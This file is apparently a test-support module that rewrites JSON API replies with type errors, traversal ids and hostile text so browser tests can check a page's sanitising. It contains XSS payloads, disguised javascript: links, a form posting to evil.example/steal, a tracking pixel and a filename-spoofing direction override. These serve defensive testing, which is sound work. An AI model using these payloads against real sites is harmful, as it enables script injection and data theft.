// What a control rule's `rewrite` does to an endpoint's JSON reply: the kinds of the values turned
// wrong, or hostile content put into every text a page shows. Browser tests import the markers to
// look for what got through.

export const REWRITES = ['wrong-kinds', 'wrong-shapes', 'hostile-text', 'hostile-ids'];

/** The first bytes of a reply that never ends. */
export const STALLED_BODY = '{"success": true, ';

/** A global a hostile text sets if any of it ever runs. */
export const RAN_MARKER = '__hostileRan';
/** A path segment and query key a hostile id reaches if it is put into an address unencoded. */
export const PROBE = 'hostileprobe';

const run = (how) => `window.${RAN_MARKER}=(window.${RAN_MARKER}||[]).concat('${how}')`;

/** Rich text with everything a sanitiser must take out. */
export const HOSTILE_HTML = [
  '<p>Hostile <b>rich</b> text</p>',
  `<script>${run('script')}</script>`,
  `<img src="x" onerror="${run('onerror')}">`,
  `<svg onload="${run('svg')}"><circle r="4"/></svg>`,
  `<a href="javascript:${run('link')}">a script link</a>`,
  `<a href="JaVaScRiPt:${run('link-case')}">a script link in mixed case</a>`,
  `<a href="data:text/html,<script>${run('data')}</script>">a data link</a>`,
  `<iframe src="javascript:${run('frame')}"></iframe>`,
  '<iframe srcdoc="<p>framed</p>"></iframe>',
  '<object data="data:text/html,framed"></object><embed src="data:text/html,framed">',
  '<form action="https://evil.example/steal"><input name="pin" value="1"><button>send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">covering everything</div>',
  '<img src="http://evil.example/tracker.png">',
].join('');

/** Link values that must not open, disguised the ways an address parser forgives. */
export const HOSTILE_LINKS = [
  `javascript:${run('href')}`,
  `JAVASCRIPT:${run('href-upper')}`,
  `java\tscript:${run('href-tab')}`,
  `java\nscript:${run('href-newline')}`,
  `\u0000javascript:${run('href-nul')}`,
  ` \u0001javascript:${run('href-control')}`,
  `data:text/html,<script>${run('href-data')}</script>`,
  'intent://scan/#Intent;scheme=zxing;end',
  `vbscript:${run('href-vb')}`,
];

/** A name that reads backwards after a direction override, then runs on for 10,000 characters. */
export const HOSTILE_NAME_TAIL = `\u202Egnp.exe\u2066${'W'.repeat(10_000)}`;

/** Ids that change the address they are put into when left unencoded. */
export const HOSTILE_IDS = [`1/../../../${PROBE}`, '..', `1?${PROBE}=1`, `1#${PROBE}`, `%2e%2e%2f${PROBE}`];

const ID_KEY = /(^id$|_id$|Id$)/;
const LINK_KEY = /(^|_)(url|link|href|website|web_site|homepage|site|uri)$/i;
const LINK_VALUE = /^(https?|mailto|tel|geo):/i;
const RICH_KEY = /(html|content|body|answer|explanation|description|text|message|story|question|info)/i;
const NAME_KEY = /(name|title|address|street|city|place|label|plate|subject|author|location|zip|country|email|phone)/i;
// Values that are an enumeration member, a date or a colour: changing them makes the record
// unreadable, which the wrong-kinds rewrite covers already.
const ENUM_KEY =
  /(class|type|kind|status|state|mode|privacy|unit|locale|role|currency|category|icon|colou?r|source|format|level)$/i;
const TOKEN_VALUE = /^[a-z][a-z0-9_]*$|^\d{4}-\d\d-\d\d|^#[0-9a-fA-F]{3,8}$/;

/** The JSON value `body` rewritten as `kind` says; the envelope's `success` stays as it was. */
export function rewriteJson(body, kind) {
  const counter = { n: 0 };
  const top = (value, walk) => {
    if (typeof value !== 'object' || value === null || Array.isArray(value)) return walk(value, '', counter);
    const out = {};
    for (const [k, v] of Object.entries(value)) out[k] = k === 'success' ? v : walk(v, k, counter);
    return out;
  };
  switch (kind) {
    case 'wrong-kinds':
      return top(body, wrongKinds);
    case 'wrong-shapes':
      return top(body, wrongShapes);
    case 'hostile-text':
      return top(body, hostileText);
    case 'hostile-ids':
      return top(body, hostileIds);
    default:
      throw new Error(`unknown rewrite ${kind}`);
  }
}

function wrongKinds(value, key, counter) {
  if (Array.isArray(value)) return value.map((v) => wrongKinds(v, key, counter));
  if (value === null) return null;
  switch (typeof value) {
    case 'object':
      return mapObject(value, wrongKinds, counter);
    case 'string':
      return counter.n++ % 2 === 0 ? 7 : { text: value };
    case 'number':
      return counter.n++ % 2 === 0 ? String(value) : [value];
    case 'boolean':
      return value ? 'true' : 0;
    default:
      return value;
  }
}

function wrongShapes(value, key, counter) {
  if (Array.isArray(value)) return Object.fromEntries(value.map((v, i) => [String(i), wrongShapes(v, key, counter)]));
  if (typeof value === 'object' && value !== null) {
    return counter.n++ % 2 === 0 ? [mapObject(value, wrongShapes, counter)] : 'object';
  }
  return value;
}

function hostileText(value, key, counter) {
  if (Array.isArray(value)) return value.map((v) => hostileText(v, key, counter));
  // A text kept as `{ value }` under a key (the FAQ's `text: { value }`) is judged by that key.
  if (typeof value === 'object' && value !== null)
    return mapObject(value, (v, k, c) => hostileText(v, k === 'value' ? key : k, c), counter);
  if (typeof value !== 'string' || ID_KEY.test(key)) return value;
  if (LINK_KEY.test(key) || LINK_VALUE.test(value)) return HOSTILE_LINKS[counter.n++ % HOSTILE_LINKS.length];
  if (ENUM_KEY.test(key) || TOKEN_VALUE.test(value)) return value;
  if (RICH_KEY.test(key)) return `${value}${HOSTILE_HTML}`;
  if (NAME_KEY.test(key)) return `${value}${HOSTILE_NAME_TAIL}`;
  return value;
}

function hostileIds(value, key, counter) {
  if (Array.isArray(value)) return value.map((v) => hostileIds(v, key, counter));
  if (typeof value === 'object' && value !== null) return mapObject(value, hostileIds, counter);
  if (ID_KEY.test(key) && (typeof value === 'number' || typeof value === 'string')) {
    return HOSTILE_IDS[counter.n++ % HOSTILE_IDS.length];
  }
  return value;
}

function mapObject(value, walk, counter) {
  const out = {};
  for (const [k, v] of Object.entries(value)) out[k] = walk(v, k, counter);
  return out;
}
